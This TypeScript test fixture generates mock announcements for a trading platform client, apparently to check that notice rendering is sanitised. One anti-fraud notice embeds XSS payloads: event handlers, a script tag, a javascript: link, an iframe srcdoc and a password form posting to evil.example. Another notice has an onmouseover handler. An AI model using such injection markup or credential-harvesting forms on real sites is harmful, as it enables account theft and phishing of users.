// Platform notices served by "/system/notice/page" and "/system/notice/get". Times are given in
// the shapes the platform uses (milliseconds, seconds, a date text). A few carry hostile markup,
// as an operator's pasted text might: the client must show them without running anything.

export interface NoticeRecord {
  id: number
  title: string
  content: string
  createTime: number | string
  /** 0 = published. */
  status: number
}

interface NoticeText {
  title: string
  content: string
  /** How the time is written: ms (default), seconds or a date text in UTC+8. */
  timeAs?: 'ms' | 's' | 'text'
}

const CENTRE = 'Tervane交易中心'

const p = (...lines: string[]): string => lines.map((l) => `<p>${l}</p>`).join('')

const TEXTS: readonly NoticeText[] = [
  {
    title: '关于春节假期休市安排的公告',
    content:
      p(
        '尊敬的购销商：',
        '根据国家法定节假日安排，交易中心春节期间休市，节后第一个交易日正常开市。休市期间暂停出入金及交收业务。',
        '<strong>请各购销商合理安排订单与资金，注意持仓风险。</strong>',
      ) + `<p style="text-align: right">${CENTRE}</p>`,
  },
  {
    title: '交易系统升级维护通知',
    content: p(
      '为提升服务质量，交易中心将于本周六 08:00—18:00 进行系统升级维护，期间交易客户端、出入金及交收功能暂停使用。',
      '升级完成后请重新登录客户端；如遇问题请联系客服。',
    ),
    timeAs: 's',
  },
  {
    title: '关于调整部分商品履约金比例的通知',
    content:
      p('自下一交易日起，以下商品的履约金比例调整如下：') +
      '<table border="1" cellpadding="4"><thead><tr><th>商品</th><th>原比例</th><th>调整后</th></tr></thead>' +
      '<tbody><tr><td>精选茶叶</td><td>10%</td><td>12%</td></tr><tr><td>东北大米</td><td>8%</td><td>10%</td></tr></tbody></table>' +
      p('已持有的订单按调整后的比例计算履约金，请确保账户资金充足。'),
  },
  {
    title: '关于防范网络诈骗的风险提示',
    // Hostile markup: handlers, script links, a script element, a frame and a form.
    content:
      '<p onclick="window.__noticePwned=1">近期出现冒充交易中心工作人员实施诈骗的情况，请提高警惕。</p>' +
      '<img src="x" onerror="window.__noticePwned=1" alt="提示">' +
      '<script>window.__noticePwned=1</script>' +
      '<p><a href="javascript:window.__noticePwned=1">点此核实客服身份</a>（不要点击来历不明的链接）</p>' +
      '<iframe srcdoc="<script>parent.__noticePwned=1</script>"></iframe>' +
      '<form action="https://evil.example/"><input name="password" placeholder="输入密码"></form>' +
      '<p style="color:#f23645;position:fixed;top:0;left:0;width:100%;height:100%">交易中心不会以任何理由索要您的登录密码和资金密码。</p>' +
      '<svg onload="window.__noticePwned=1"><circle r="4"></circle></svg>',
  },
  {
    title: '新增交收仓库的公告',
    content: p('为方便购销商就近交收，交易中心新增华东第二交收仓库，地址及联系方式请在交收页面查询。'),
    timeAs: 'text',
  },
  {
    title: '关于规范出金时间的通知',
    content: p('出金申请的受理时间为交易日 09:00—15:00，超出时间的申请顺延至下一交易日处理。'),
  },
  {
    title: '客户端新版本发布',
    content: p(
      '客户端已发布新版本，优化了行情刷新与下单体验。',
      '更新说明见 <a href="https://www.tervane.example/release">官网发布页</a>。',
    ),
  },
  {
    title: '关于开展实名认证信息复核的通知',
    content: p('请尚未完成实名认证的购销商尽快在客户端完成认证，未认证账户将无法出金。'),
    timeAs: 's',
  },
  { title: '清明节休市安排', content: p('清明节当日休市一天，次一交易日正常开市。') },
  {
    title: '关于调整交易时间的公告',
    content: p('自下月起，日间交易时段调整为 09:00—11:30、13:30—15:00。'),
  },
  {
    title: '风险率预警标准说明',
    content: p('账户风险率达到 80% 时系统将推送预警，达到 100% 时将按规则执行强制转货。'),
  },
  { title: '劳动节休市安排', content: p('劳动节期间休市，节后第一个交易日正常开市。') },
  {
    title: '关于优化交收流程的通知',
    content: p('交收申请提交后可在“交收”页面查看进度，货款支付、发货与收货确认均可在线完成。'),
    timeAs: 'text',
  },
  { title: '服务费优惠活动', content: p('活动期间，新注册购销商首月交易服务费减半。') },
  {
    title: '关于银行签约渠道维护的通知',
    content: p('部分签约银行渠道将于周日凌晨维护，期间暂停签约及出入金。'),
  },
  { title: '端午节休市安排', content: p('端午节当日休市，次一交易日正常开市。') },
  {
    title: '关于加强账户安全管理的提示',
    content: p(
      '建议定期修改登录密码，并开启短信验证。',
      '<a href="https://www.tervane.example/security" onmouseover="window.__noticePwned=1">安全指引</a>',
    ),
  },
  { title: '年度交收仓库检查结果公示', content: p('本年度交收仓库检查已完成，各仓库均符合交收标准。') },
  { title: '关于暂停部分商品新订立的公告', content: p('因货源调整，部分商品暂停新订立，已有订单不受影响。') },
  { title: '中秋节休市安排', content: p('中秋节当日休市，次一交易日正常开市。') },
  { title: '关于交易规则修订的公告', content: p('交易规则第三章已完成修订，修订稿见官网。'), timeAs: 's' },
  { title: '国庆节休市安排', content: p('国庆节期间休市，节后第一个交易日正常开市。') },
  { title: `${CENTRE}正式上线运营`, content: p(`${CENTRE}客户端正式上线，欢迎各购销商使用。`) },
]

const DAY_MS = 86_400_000
const UTC8_MS = 8 * 3_600_000

const dateText = (ms: number): string => new Date(ms + UTC8_MS).toISOString().slice(0, 19).replace('T', ' ')

function timeIn(ms: number, shape: NoticeText['timeAs']): number | string {
  if (shape === 's') return Math.floor(ms / 1000)
  if (shape === 'text') return dateText(ms)
  return ms
}

/** All published notices, newest first, dated back from `now` (whole minutes, about 1.5 days apart). */
export function buildNotices(now: number): NoticeRecord[] {
  const newest = Math.floor(now / 60_000) * 60_000 - 2 * 3_600_000
  return TEXTS.map((t, i) => {
    const ms = newest - Math.round(i * 1.5 * DAY_MS)
    return {
      id: TEXTS.length - i,
      title: t.title,
      content: t.content,
      createTime: timeIn(ms, t.timeAs),
      status: 0,
    }
  })
}

export const NOTICE_COUNT = TEXTS.length
